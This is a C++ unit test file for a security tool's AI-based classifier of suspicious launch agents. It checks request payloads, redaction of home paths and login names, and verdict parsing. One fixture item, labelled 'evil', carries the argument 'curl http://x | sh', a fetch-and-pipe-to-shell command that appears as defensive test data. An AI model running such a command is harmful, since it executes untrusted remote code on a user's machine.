/*
 * Tests AIThreatAnalyzer against a loopback HTTP server that answers with canned Anthropic-shaped
 * replies. Exchange pairs one server with a provider pointed at it, and run() awaits a single
 * analysis in the "es" locale. The tests cover the request's shape and payload, redaction of the
 * home folder and login name, how verdicts are read from the reply text, and that failures or an
 * unavailable analyser give an empty result. The settings-driven tests write to the process-wide
 * SettingsStore, so later tests see those values, and they skip unless the throw-away keyring is
 * in use.
 */
#include "AI/AIThreatAnalyzer.h"
#include "AI/AnthropicProvider.h"
#include "AI/Redaction.h"
#include "Support/SettingsStore.h"

#include "AwaitFuture.h"
#include "LoopbackHttpServer.h"
#include "TestEnvironment.h"

#include <QDir>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <gtest/gtest.h>

using namespace Nimbral;
using namespace Nimbral::Test;

namespace {

// Places the item under the home folder's LaunchAgents as "<name>.plist". That URL's local path is
// the key under which verdicts are returned.
ThreatFinding launchItem(const QString &name, const QString &program, QStringList args)
{
    ThreatFinding finding;
    finding.url = QUrl::fromLocalFile(QDir::homePath() + QStringLiteral("/Library/LaunchAgents/") + name + ".plist");
    finding.title = name;
    finding.kind = ThreatKind::suspiciousLaunchItem;
    finding.reason = QStringLiteral("runs a program from a suspicious location");
    finding.program = program;
    finding.args = std::move(args);
    return finding;
}

// Indices 0, 1 and 2 in this order are what the request's "index" fields and the reply's verdicts
// refer to. The third item has an empty program and no arguments.
QList<ThreatFinding> threeFindings()
{
    return {launchItem("com.vendor.updater", "/opt/vendor/updater", {"--check"}),
            launchItem("evil", "/tmp/.x/run", {"/tmp/.x/run", "-c", "curl http://x | sh"}),
            launchItem("odd", "", {})};
}

// Wraps the text in a reply body with one text content block and an end_turn stop reason. The
// analyser reads its verdicts from that text.
CannedReply textReply(const QString &text)
{
    const QJsonObject body{{"content", QJsonArray{QJsonObject{{"type", "text"}, {"text", text}}}},
                           {"stop_reason", "end_turn"}};
    CannedReply reply;
    reply.body = QJsonDocument(body).toJson(QJsonDocument::Compact);
    return reply;
}

// server must stay declared before provider: members are initialised in declaration order, and
// provider's initialiser calls server.baseURL().
struct Exchange {
    LoopbackHttpServer server;
    std::shared_ptr<LLMProvider> provider =
        std::make_shared<AnthropicProvider>(QStringLiteral("k"), QStringLiteral("m"), server.baseURL());

    ThreatVerdicts run(const QList<ThreatFinding> &findings, bool redact = false)
    {
        // Passes "es" as the locale. redact defaults to false so that paths reach the request
        // unchanged.
        return await(AIThreatAnalyzer::analyze(findings, provider, QStringLiteral("es"), redact));
    }
};

QString path(const ThreatFinding &finding) { return finding.url.toLocalFile(); }

} // namespace

// One request carries all items: max_tokens 1024, no tools, and two system blocks. The first block
// is cached and ends with the expected reply format, and the second names the locale.
TEST(AIThreatAnalyzer, sendsOneRequestWithTheFlaggedItems)
{
    Exchange exchange;
    exchange.server.enqueue(textReply("[]"));
    exchange.run(threeFindings());
    ASSERT_EQ(exchange.server.requests().size(), 1);
    const QJsonObject body = exchange.server.requests()[0].jsonBody().toObject();
    EXPECT_EQ(body.value("max_tokens").toInt(), 1024);
    EXPECT_FALSE(body.contains("tools"));
    EXPECT_FALSE(body.contains("tool_choice"));
    const QJsonArray system = body.value("system").toArray();
    ASSERT_EQ(system.size(), 2);
    EXPECT_TRUE(system[0].toObject().value("text").toString().endsWith(
        R"([{"index": <int>, "verdict": "malicious|suspicious|legitimate", "reason": "<short>"}])"));
    EXPECT_TRUE(system[0].toObject().contains("cache_control"));
    EXPECT_EQ(system[1].toObject().value("text").toString(), QStringLiteral("Write each reason in this locale: es."));
    const QString user = body.value("messages").toArray()[0].toObject().value("content").toArray()[0].toObject().value("text").toString();
    // The items go as compact JSON with keys in alphabetical order and slashes escaped as "\/".
    // Each index matches the item's position in the list.
    EXPECT_EQ(user,
              QStringLiteral("Classify these flagged launch items:\n\n"
                             R"([{"args":["--check"],"heuristicReason":"runs a program from a suspicious location","index":0,"label":"com.vendor.updater","program":"\/opt\/vendor\/updater"},)"
                             R"({"args":["\/tmp\/.x\/run","-c","curl http:\/\/x | sh"],"heuristicReason":"runs a program from a suspicious location","index":1,"label":"evil","program":"\/tmp\/.x\/run"},)"
                             R"({"args":[],"heuristicReason":"runs a program from a suspicious location","index":2,"label":"odd","program":""}])"));

    // An empty list is still sent as a single request whose items are "[]", and it yields no
    // verdicts.
    Exchange empty;
    empty.server.enqueue(textReply("[]"));
    EXPECT_TRUE(empty.run({}).isEmpty());
    ASSERT_EQ(empty.server.requests().size(), 1);
    EXPECT_TRUE(empty.server.requests()[0].jsonBody().toObject().value("messages").toArray()[0].toObject()
                    .value("content").toArray()[0].toObject().value("text").toString()
                    .endsWith(QStringLiteral(":\n\n[]")));
}

// The raw body is searched, so the user text is escaped twice. "~/.local/bin/sync" appears there
// as ~\\/.local\\/bin\\/sync with escaped quotes around it. Redaction also replaces the home
// prefix inside an argument such as "--dir=".
TEST(AIThreatAnalyzer, redactionKeepsTheHomeFolderOutOfTheItems)
{
    const QString home = QDir::homePath();
    Exchange exchange;
    exchange.server.enqueue(textReply("[]"));
    exchange.run({launchItem("com.user.sync", home + "/.local/bin/sync", {home + "/.local/bin/sync", "--dir=" + home + "/Music"})},
                 true);
    const QString body = QString::fromUtf8(exchange.server.requests()[0].body);
    // The sandbox's own folder name is part of the home path in any escaping.
    EXPECT_FALSE(body.contains(QFileInfo(TestEnvironment::root()).fileName())) << body.toStdString();
    EXPECT_TRUE(body.contains(QStringLiteral(R"(\"program\":\"~\\/.local\\/bin\\/sync\")"))) << body.toStdString();
    EXPECT_TRUE(body.contains(QStringLiteral(R"(--dir=~\\/Music)"))) << body.toStdString();
}

// Skips when the first login name is missing or a single character. Otherwise, for example,
// "com.<login>.sync" must be sent as "com.user.sync", and the same replacement applies inside
// "--owner=" and to a bare argument.
TEST(AIThreatAnalyzer, redactionHidesTheLoginNameInLabelsProgramsAndArguments)
{
    const QString login = Redaction::loginNames().value(0);
    if (login.size() < 2)
        GTEST_SKIP() << "no login name long enough to hide";
    Exchange exchange;
    exchange.server.enqueue(textReply("[]"));
    exchange.run({launchItem("com." + login + ".sync", "/opt/" + login + "/sync", {"--owner=" + login, login})}, true);
    const QString user = exchange.server.requests()[0].jsonBody().toObject().value("messages").toArray()[0].toObject()
                             .value("content").toArray()[0].toObject().value("text").toString();
    EXPECT_TRUE(user.contains(QStringLiteral(R"("label":"com.user.sync")"))) << user.toStdString();
    EXPECT_TRUE(user.contains(QStringLiteral(R"("program":"\/opt\/user\/sync")"))) << user.toStdString();
    EXPECT_TRUE(user.contains(QStringLiteral(R"("args":["--owner=user","user"])"))) << user.toStdString();
}

namespace {

// The shared settings as the convenience entry reads them, aimed at a
// local OpenAI-compatible server, which needs no stored key.
void configureLocalServer(const LoopbackHttpServer &server, bool enabled, bool consent, bool redact)
{
    SettingsStore &settings = SettingsStore::shared();
    settings.setAiProviderRaw(QStringLiteral("openAICompatible"));
    settings.setAiBaseURL(server.baseURL() + QStringLiteral("/v1"));
    settings.setAiEnabled(enabled);
    settings.setAiConsent(consent);
    settings.setAiRedactSensitive(redact);
}

// The convenience entry reads the desktop keyring: only the throw-away one
// of the test script, never a user's own.
bool throwawayKeyring() { return qEnvironmentVariable("NIMBRAL_THROWAWAY_KEYRING") == QLatin1String("1"); }

} // namespace

// The loop uses a fresh server for each setting, and configureLocalServer points the shared
// settings at it. With redaction on, the sandbox folder name must be absent and "~" present, and
// with it off the reverse.
TEST(AIThreatAnalyzer, theConvenienceEntryTakesRedactionFromTheSettings)
{
    if (!throwawayKeyring())
        GTEST_SKIP() << "no throw-away Secret Service (run through scripts/test.sh)";
    const QString home = QDir::homePath();
    for (bool redact : {true, false}) {
        LoopbackHttpServer server;
        server.enqueue(textReply("[]"));
        configureLocalServer(server, true, true, redact);
        await(AIThreatAnalyzer::analyze({launchItem("sync", home + "/bin/sync", {home + "/data"})}));
        ASSERT_EQ(server.requests().size(), 1) << redact;
        const QString body = QString::fromUtf8(server.requests()[0].body);
        EXPECT_EQ(body.contains(QFileInfo(TestEnvironment::root()).fileName()), !redact) << body.toStdString();
        EXPECT_EQ(body.contains(QStringLiteral(R"(~\\/bin\\/sync)")), redact) << body.toStdString();
    }
}

// One server serves all cases and none of them is ever sent. The available case only checks
// isAvailable, and each unavailable case must return empty without a request, hence the final
// check for zero requests.
TEST(AIThreatAnalyzer, isUnavailableWithoutConsentOrAConfiguredProvider)
{
    if (!throwawayKeyring())
        GTEST_SKIP() << "no throw-away Secret Service (run through scripts/test.sh)";
    LoopbackHttpServer server;
    struct Case {
        const char *name;
        bool enabled;
        bool consent;
        QString provider;
        bool available;
    };
    const QList<Case> cases{
        {"enabled, consented, local server", true, true, QStringLiteral("openAICompatible"), true},
        {"no consent", true, false, QStringLiteral("openAICompatible"), false},
        {"switched off", false, true, QStringLiteral("openAICompatible"), false},
        // The throw-away keyring holds no Anthropic key.
        {"provider without a key", true, true, QStringLiteral("anthropic"), false},
        {"cloud without a credential", true, true, QStringLiteral("nimbralCloud"), false},
    };
    for (const Case &c : cases) {
        configureLocalServer(server, c.enabled, c.consent, true);
        SettingsStore::shared().setAiProviderRaw(c.provider);
        EXPECT_EQ(AIThreatAnalyzer::isAvailable(), c.available) << c.name;
        if (!c.available) {
            EXPECT_TRUE(await(AIThreatAnalyzer::analyze({launchItem("x", "/tmp/x", {})})).isEmpty()) << c.name;
        }
    }
    EXPECT_TRUE(server.requests().isEmpty()) << "nothing is sent while the analyser is unavailable";
}

// Cases are keyed by finding index. A verdict word is matched without regard to case, an unknown
// word maps to suspicious, a missing reason gives an empty one, out-of-range indices are dropped,
// and a later duplicate replaces an earlier one. A single malformed element discards every verdict
// in the reply.
TEST(AIThreatAnalyzer, readsVerdictsFromTheBracketedArray)
{
    const QList<ThreatFinding> findings = threeFindings();
    struct Case {
        const char *name;
        QString reply;
        QHash<int, ThreatVerdict> expected; // by finding index
    };
    const QList<Case> cases{
        {"plain", R"([{"index":0,"verdict":"legitimate","reason":"vendor updater"},{"index":1,"verdict":"malicious","reason":"curl | sh"}])",
         {{0, {ThreatLevel::legitimate, "vendor updater"}}, {1, {ThreatLevel::malicious, "curl | sh"}}}},
        {"in prose and a fence", "Sure!\n```json\n[{\"index\":2,\"verdict\":\"suspicious\",\"reason\":\"no program\"}]\n```\nDone.",
         {{2, {ThreatLevel::suspicious, "no program"}}}},
        {"capitalised verdict, missing reason", R"([{"index":1,"verdict":"Malicious"}])", {{1, {ThreatLevel::malicious, ""}}}},
        {"unknown verdict word", R"([{"index":0,"verdict":"benign","reason":"r"}])", {{0, {ThreatLevel::suspicious, "r"}}}},
        {"index out of range", R"([{"index":7,"verdict":"malicious"},{"index":-1,"verdict":"malicious"}])", {}},
        {"later element wins", R"([{"index":0,"verdict":"malicious","reason":"a"},{"index":0,"verdict":"legitimate","reason":"b"}])",
         {{0, {ThreatLevel::legitimate, "b"}}}},
        {"index as text spoils all", R"([{"index":0,"verdict":"malicious"},{"index":"1","verdict":"malicious"}])", {}},
        {"missing verdict spoils all", R"([{"index":0,"verdict":"malicious"},{"index":1}])", {}},
        {"reason of wrong type spoils all", R"([{"index":0,"verdict":"malicious","reason":3}])", {}},
        {"element not an object", R"([{"index":0,"verdict":"malicious"}, 4])", {}},
        {"no brackets", "I think they are all fine.", {}},
        {"brackets reversed", "] nothing [", {}},
        {"object, not array", R"({"index":0,"verdict":"malicious"})", {}},
    };
    // A fresh exchange per case, since each server holds exactly one canned reply.
    for (const Case &c : cases) {
        Exchange exchange;
        exchange.server.enqueue(textReply(c.reply));
        const ThreatVerdicts verdicts = exchange.run(findings);
        EXPECT_EQ(verdicts.size(), c.expected.size()) << c.name;
        for (auto it = c.expected.cbegin(); it != c.expected.cend(); ++it) {
            // Verdicts are looked up by the local path of the finding at the expected index, which
            // must be an absolute path rather than a URL.
            const QString key = path(findings[it.key()]);
            ASSERT_TRUE(verdicts.contains(key)) << c.name << " " << key.toStdString();
            EXPECT_EQ(verdicts.value(key), it.value()) << c.name;
            EXPECT_TRUE(key.startsWith(QLatin1Char('/'))) << "keys are plain paths";
        }
    }
}

// A 500 status with an error body gives an empty result.
TEST(AIThreatAnalyzer, anyFailureGivesNoVerdicts)
{
    Exchange exchange;
    CannedReply error;
    error.status = 500;
    error.body = R"({"type":"error","error":{"message":"boom"}})";
    exchange.server.enqueue(error);
    EXPECT_TRUE(exchange.run(threeFindings()).isEmpty());

    // AI switched off: nothing is sent at all. (The shared store keeps what
    // earlier tests of this process set, so it is switched off here.)
    SettingsStore::shared().setAiEnabled(false);
    EXPECT_FALSE(AIThreatAnalyzer::isAvailable());
    EXPECT_TRUE(await(AIThreatAnalyzer::analyze(threeFindings())).isEmpty());
}
